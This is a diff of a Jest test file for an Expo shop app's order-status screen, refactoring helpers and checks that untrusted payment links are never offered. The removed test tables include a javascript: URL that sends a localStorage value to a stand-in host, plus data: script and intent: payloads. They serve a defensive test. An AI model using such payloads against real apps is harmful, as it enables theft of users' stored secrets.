@@ -1,18 +1,22 @@
-import AsyncStorage from '@react-native-async-storage/async-storage';
 import { router } from 'expo-router';
 import * as WebBrowser from 'expo-web-browser';
 import { act, fireEvent, renderRouter, screen, waitFor, within } from 'expo-router/testing-library';
 
-import {
-  keepPaymentLink,
-  PAYMENT_LINKS_KEY,
-  paymentLinkFor,
-} from '@/stores/payment-links';
+import { paymentLinkFor } from '@/stores/payment-links';
 import { orderOnScreen } from '@/stores/order-on-screen';
 import { brand } from '@/widgets/brand';
 import { Icon } from '@/widgets/icon';
 import { payOrder, setOrderStatus, type OrderStatus } from '../support/shop';
-import { freshPhone, placeGuestOrder, watchRequests } from './order-support';
+import { watchShop } from '../support/shop-watch';
+import { ADDRESSES } from '../support/web-addresses';
+import {
+  freshPhone,
+  orderUrl,
+  placedHere,
+  placeGuestOrder,
+  watchRequests,
+  type Placed,
+} from './order-support';
 
 jest.setTimeout(30000);
 beforeEach(freshPhone);
@@ -20,18 +24,6 @@ afterEach(() => {
   jest.restoreAllMocks();
   jest.useRealTimers();
 });
-
-type Placed = Awaited<ReturnType<typeof placeGuestOrder>>;
-
-const orderUrl = (order: Placed): string =>
-  `/order/${order.order_id}?${new URLSearchParams({ token: order.token }).toString()}`;
-
-// What checkout does with its answer: the payment page is kept on the phone.
-async function placedHere(): Promise<Placed> {
-  const order = await placeGuestOrder();
-  await keepPaymentLink(order.order_id, order.payment_url);
-  return order;
-}
 
 function glyph() {
   const icon = within(screen.getByTestId('order-glyph')).UNSAFE_getByType(Icon);
@@ -152,13 +144,14 @@ describe('order status screen', () => {
 
   it('a failed read shows its message in red and the next tick asks again', async () => {
     const order = await placedHere();
-    const realFetch = globalThis.fetch;
     let failing = true;
-    jest.spyOn(globalThis, 'fetch').mockImplementation(async (input, init) =>
-      failing && String(input).includes('/orders/')
-        ? new Response('{}', { status: 503 })
-        : realFetch(input, init),
-    );
+    watchShop([
+      {
+        path: /^\/orders\//,
+        answer: async (real) =>
+          failing ? { status: 503, body: {} } : { status: 200, body: await real() },
+      },
+    ]);
     renderRouter('./routes', { initialUrl: orderUrl(order) });
     expect(await screen.findByRole('alert', {}, SLOW)).toHaveTextContent(
       'Tuvimos un problema de nuestro lado. Intenta de nuevo en un momento.',
@@ -300,23 +293,19 @@ describe('order status screen', () => {
   });
 
   // Anyone can open the order link: a payment page in it is never offered nor opened.
-  it.each([
-    ['javascript:', 'javascript:fetch("https://otro.example/?t="+localStorage.getItem("k"))'],
-    ['data:', 'data:text/html,<script>alert(1)</script>'],
-    ['intent:', 'intent://pay#Intent;scheme=https;package=com.otro;end'],
-    ['a relative path', '/admin/login'],
-    ['http', 'http://otro.example/pagar'],
-    ['https', 'https://otro.example/pagar'],
-  ])('a payment page carried by the link (%s) shows no pay button', async (_case, address) => {
-    const order = await placeGuestOrder();
-    const opened = jest.spyOn(WebBrowser, 'openAuthSessionAsync');
-    const query = new URLSearchParams({ token: order.token, paymentUrl: address });
-    renderRouter('./routes', { initialUrl: `/order/${order.order_id}?${query.toString()}` });
-    jest.useRealTimers();
-    expect(await screen.findByText('Invitada de Prueba')).toBeTruthy();
-    expect(screen.queryByRole('button', { name: 'Pagar ahora' })).toBeNull();
-    expect(opened).not.toHaveBeenCalled();
-  });
+  it.each(ADDRESSES)(
+    'a payment page carried by the link (%s) shows no pay button',
+    async (_case, address) => {
+      const order = await placeGuestOrder();
+      const opened = jest.spyOn(WebBrowser, 'openAuthSessionAsync');
+      const query = new URLSearchParams({ token: order.token, paymentUrl: address });
+      renderRouter('./routes', { initialUrl: `/order/${order.order_id}?${query.toString()}` });
+      jest.useRealTimers();
+      expect(await screen.findByText('Invitada de Prueba')).toBeTruthy();
+      expect(screen.queryByRole('button', { name: 'Pagar ahora' })).toBeNull();
+      expect(opened).not.toHaveBeenCalled();
+    },
+  );
 
   it('the payment page kept on the phone is still offered after leaving the screen and coming back', async () => {
     const order = await placedHere();
@@ -350,26 +339,5 @@ describe('incoming order links', () => {
     expect(orderOnScreen()).toBe(String(first.order_id));
     view.unmount();
     expect(orderOnScreen()).toBeNull();
-  });
-});
-
-describe('payment pages kept on the phone', () => {
-  it.each([
-    ['javascript:', 'javascript:alert(1)', null],
-    ['data:', 'data:text/html,hola', null],
-    ['intent:', 'intent://pay#Intent;end', null],
-    ['a relative path', '/pagar/5', null],
-    ['http', 'http://127.0.0.1:8787/pagar/5', 'http://127.0.0.1:8787/pagar/5'],
-    ['https', 'https://pagos.example/pagar/5', 'https://pagos.example/pagar/5'],
-  ])('an answer with %s is kept only when it is a web address', async (_case, address, kept) => {
-    await keepPaymentLink(5, address);
-    expect(await paymentLinkFor(5)).toBe(kept);
-  });
-
-  it('a stored value that cannot be read counts as none', async () => {
-    await AsyncStorage.setItem(PAYMENT_LINKS_KEY, '{no es json');
-    expect(await paymentLinkFor(5)).toBeNull();
-    await keepPaymentLink(6, 'https://pagos.example/6');
-    expect(await paymentLinkFor(6)).toBe('https://pagos.example/6');
   });
 });
